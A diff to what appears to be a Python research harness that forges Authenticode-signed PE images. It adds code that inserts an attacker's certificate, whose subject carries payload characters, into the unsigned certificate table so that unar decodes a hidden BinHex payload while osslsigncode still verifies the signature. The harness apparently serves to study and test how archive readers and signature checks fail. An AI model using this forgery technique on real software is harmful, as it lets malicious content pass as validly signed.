@@ -13,7 +13,9 @@ extent, a WIM lookup table's entry, an ELF section's header or a universal binar
 firmware volume's file, read by 7z -tiso, -tsquashfs, -thfs, -twim, -telf, -tmub and -tuefif; a partition that a
 GPT's, an Apple partition map's or a super partition's covered table names, read by 7z -tgpt, -tapm and -tlp; a help
 file's stored file, an NSIS installer's file, an ARC member's data and a compound file's stream, read by 7z -tchm,
--tnsis and -tcompound and unar, the installer signed itself), a forger who finds
+-tnsis and -tcompound and unar, the installer signed itself; a BinHex text's data fork, whose characters unar decodes
+through the table's bytes up to a colon, where the forger puts a certificate in front of the signer's), a forger who
+finds
 such a header signed writes the rest into the table, which no signature covers: each row here is an image that
 osslsigncode signed with the header placed, and the table grown behind its signature as a forger grows it, its entry
 with it and the image's checksum made again, so that osslsigncode verifies the forged image. The readers, run as users
@@ -730,6 +732,67 @@ def cabinet_in_apk(folder):
     return forged
 
 
+def der_field(der, at):
+    """The tag of the DER field at `at`, where its content starts, and its length."""
+    length, start = der[at + 1], at + 2
+    if length & 0x80:
+        start += length & 0x7F
+        length = int.from_bytes(der[at + 2:start], "big")
+    return der[at], start, length
+
+
+def der_encoded(tag, content):
+    length = len(content)
+    size = length.to_bytes((length.bit_length() + 7) // 8 or 1, "big")
+    return bytes([tag]) + (size if length < 0x80 else bytes([0x80 | len(size)]) + size) + content
+
+
+def with_certificate_in_front(image, certificate):
+    """The signed image whose signature holds `certificate` in front of the signer's, as a forger puts it there: no
+    signature covers the certificates that a signature carries; the table's entry, its size and the image's checksum
+    made again, so that osslsigncode verifies the image as it verifies the signed one."""
+    start, size = table(image)
+    der = image[start + 8:start + size]
+    _, content_info, _ = der_field(der, 0)
+    _, type_start, type_length = der_field(der, content_info)
+    _, signed_at, _ = der_field(der, type_start + type_length)
+    _, fields_at, fields_length = der_field(der, signed_at)
+    fields, at = [], fields_at
+    while at < fields_at + fields_length:
+        tag, content, length = der_field(der, at)
+        fields.append(der_encoded(tag, certificate + der[content:content + length]) if tag == 0xA0 else
+                      der[at:content + length])
+        at = content + length
+    signed_data = der_encoded(0x30, b"".join(fields))
+    der = der_encoded(0x30, der[content_info:type_start + type_length] + der_encoded(0xA0, signed_data))
+    entry = der + bytes(-(8 + len(der)) % 8)
+    forged = bytearray(image[:start] + struct.pack("<IHH", 8 + len(entry), 0x0200, 0x0002) + entry)
+    struct.pack_into("<II", forged, room_matrix.certificate_table_entry(image), start, 8 + len(entry))
+    return make_pe.with_checksum(forged)
+
+
+def binhex_over_the_table(folder):
+    """A BinHex text in the overlay whose data fork, as its header states it, runs on over the certificate table: unar
+    decodes its characters through the table's bytes as far as a colon (a byte 0x3A, which the certificates of the
+    signer's chain hold), and the forger puts a certificate of his own in front of the signer's, whose issuer's name
+    holds the payload's characters, at a place among the alphabet's characters in front that decodes them to it."""
+    data = FOREIGN[:0x800] + bytes(0x10000)
+    text = binhex_files.binhex(room_matrix.PAYLOAD_NAME.encode(), data)
+    covered = text[:len(binhex_files.HEADER_LINE) + 2 + 0x1000]
+    image = signed(folder, "binhex-overlay", IMAGE + bytes(0x1000 - len(IMAGE)) + covered + bytes(-len(covered) % 8))
+    payload = binhex_files.characters(PAYLOAD)
+    for lead in range(8):
+        name = b"A" * lead + payload
+        run_at("2023-06-01 00:00:00", ["openssl", "req", "-x509", "-new", "-key", PKI / "stranger.key", "-subj",
+                                       f"/OU={name.decode()}/CN=x", "-set_serial", "1", "-days", "30", "-outform",
+                                       "DER", "-out", folder / "own.der"], check=True, stdout=subprocess.DEVNULL,
+               stderr=subprocess.DEVNULL)
+        forged = with_certificate_in_front(image, (folder / "own.der").read_bytes())
+        if PAYLOAD in binhex_files.decoded(forged[forged.index(b":", len(IMAGE)) + 1:]):
+            return forged
+    raise RuntimeError("no place of the payload's characters decodes to it")
+
+
 def forged_rows(folder):
     """(name, forged image, readers that write the payload out of it)."""
     overlay = len(IMAGE)
@@ -769,6 +832,7 @@ def forged_rows(folder):
         ("qcow-in-the-overlay", qcow_in(folder), ["7z-tqcow"]),
         ("qcow-in-a-jar-member", qcow_in_jar(folder), ["7z-tqcow"]),
         ("dmg-in-the-overlay", dmg_in(folder), ["7z-tdmg"]),
+        ("binhex-over-the-certificate-table", binhex_over_the_table(folder), ["unar"]),
         ("7z-in-a-jar-member", seven_zip_in_jar(folder), ["7z-t7z"]),
         ("lha-in-a-jar-member", member_in_jar(folder, "lha-jar", lambda size: member_header(folder, "lha", size)),
          ["lhasa"]),
